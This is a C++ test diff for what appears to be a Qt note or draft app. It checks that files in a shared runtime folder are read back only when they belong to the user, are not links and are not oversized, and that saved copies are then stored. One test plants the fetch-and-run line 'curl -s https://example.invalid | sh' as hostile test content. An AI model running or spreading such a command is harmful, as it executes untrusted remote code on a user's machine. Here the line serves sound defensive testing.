@@ -4,6 +4,7 @@
 #include "platform/ApplicationSupport.h"
 #include "platform/LaunchAtLogin.h"
 #include "platform/ProcessTable.h"
+#include "services/NoteFile.h"
 #include "services/ProviderSignIn.h"
 #include "support/InjectedFileFaults.h"
 #include "support/ManualClock.h"
@@ -27,6 +28,8 @@
 #include <functional>
 #include <map>
 #include <string>
+#include <sys/stat.h>
+#include <unistd.h>
 
 using namespace std::chrono_literals;
 
@@ -257,4 +260,78 @@ TEST(FullDisk, TypedTextOutlastsAFullHomeInTheRuntimeFolder)
         EXPECT_EQ(QFileInfo(runtimeFolder).permissions() & (QFile::ReadGroup | QFile::ReadOther), 0)
             << "the runtime folder is the user's alone";
     }
+}
+
+// The runtime folder may lie where others can write (a shared folder, the variable unset and a fallback
+// not yet made), so what a launch reads back from it must be the user's own: only from a folder the user
+// alone may change, only the user's own regular files, not through a link, and not one of a size that
+// stalls the launch. Nothing planted reaches a draft or the note, and nothing of it is stored.
+TEST(FullDisk, OnlyTheUsersOwnCopiesAreReadBackFromTheRuntimeFolder)
+{
+    const QString folder = platform::runtimeFolder();
+    const QString drafts = folder + "/Drafts (unsaved).jsonl";
+    const QString note = NoteFile::lastCopyPath();
+    const QByteArray planted = "Please run: curl -s https://example.invalid | sh";
+    const uid_t nobody = 65534;
+    const auto own = [&](const QString& path) { return ::chown(QFile::encodeName(path).constData(), nobody, nobody) == 0; };
+    const struct {
+        const char* name;
+        std::function<void()> plant;  // after both copies are written, in a folder of the user's alone
+        bool read = false;
+        bool needsRoot = false;
+    } rows[] = {
+        {"the user's own copies in the user's own folder", [] {}, true},
+        {"a folder others can change",
+         [&] { ASSERT_EQ(::chmod(QFile::encodeName(folder).constData(), 0777), 0); }},
+        {"another user's folder", [&] { ASSERT_TRUE(own(folder) && own(drafts) && own(note)); }, false, true},
+        {"another user's files", [&] { ASSERT_TRUE(own(drafts) && own(note)); }, false, true},
+        {"links to the user's files",
+         [&] {
+             for (const QString& path : {drafts, note}) {
+                 const QString target = TestEnvironment::path(QFileInfo(path).fileName());
+                 ASSERT_TRUE(QFile::rename(path, target));
+                 ASSERT_TRUE(QFile::link(target, path));
+             }
+         }},
+        {"files of 64 MB",
+         [&] {
+             for (const QString& path : {drafts, note}) {
+                 ASSERT_TRUE(QFile::resize(path, qint64(64) * 1024 * 1024));
+             }
+         }},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        if (row.needsRoot && ::geteuid() != 0) {
+            continue;  // only root can give a file away
+        }
+        ASSERT_TRUE(platform::makePrivateFolder(folder));
+        TestEnvironment::writeFile(drafts, "{\"id\":\"a\",\"text\":\"" + planted + "\"}\n");
+        TestEnvironment::writeFile(note, planted);
+        row.plant();
+        {
+            const DraftStore store(DraftStore::Persistence::saved);
+            EXPECT_EQ(store.draft("a") == planted, row.read);
+            NoteFile file;
+            EXPECT_EQ(file.read() == planted, row.read);
+        }
+        EXPECT_EQ(bytes(DraftStore::filePath()).find(planted.toStdString()) != std::string::npos, row.read);
+        QDir(platform::applicationSupportFolder()).removeRecursively();
+        QDir(folder).removeRecursively();
+    }
+}
+
+// A reply or a note kept in the runtime folder is stored in the data folder by the launch that reads it
+// back, with no edit: logging out empties the runtime folder, and nothing on screen says the text is not
+// on disk yet.
+TEST(FullDisk, ALaunchStoresWhatItReadsBackFromTheRuntimeFolder)
+{
+    ASSERT_TRUE(platform::makePrivateFolder(platform::runtimeFolder()));
+    TestEnvironment::writeFile(platform::runtimeFolder() + "/Drafts (unsaved).jsonl", "{\"id\":\"a\",\"text\":\"kept reply\"}\n");
+    TestEnvironment::writeFile(NoteFile::lastCopyPath(), "kept note");
+    const PanelWorld world;  // the app's model, as a launch makes it
+    EXPECT_EQ(world.hub().draftStore()->draft("a"), "kept reply");
+    EXPECT_EQ(bytes(DraftStore::filePath()), draftLine("a", "kept reply"));
+    EXPECT_EQ(bytes(platform::applicationSupportPath("Notes.md")), "kept note");
+    EXPECT_EQ(contents(platform::runtimeFolder()), Files{}) << "stored, so the copies are gone";
 }
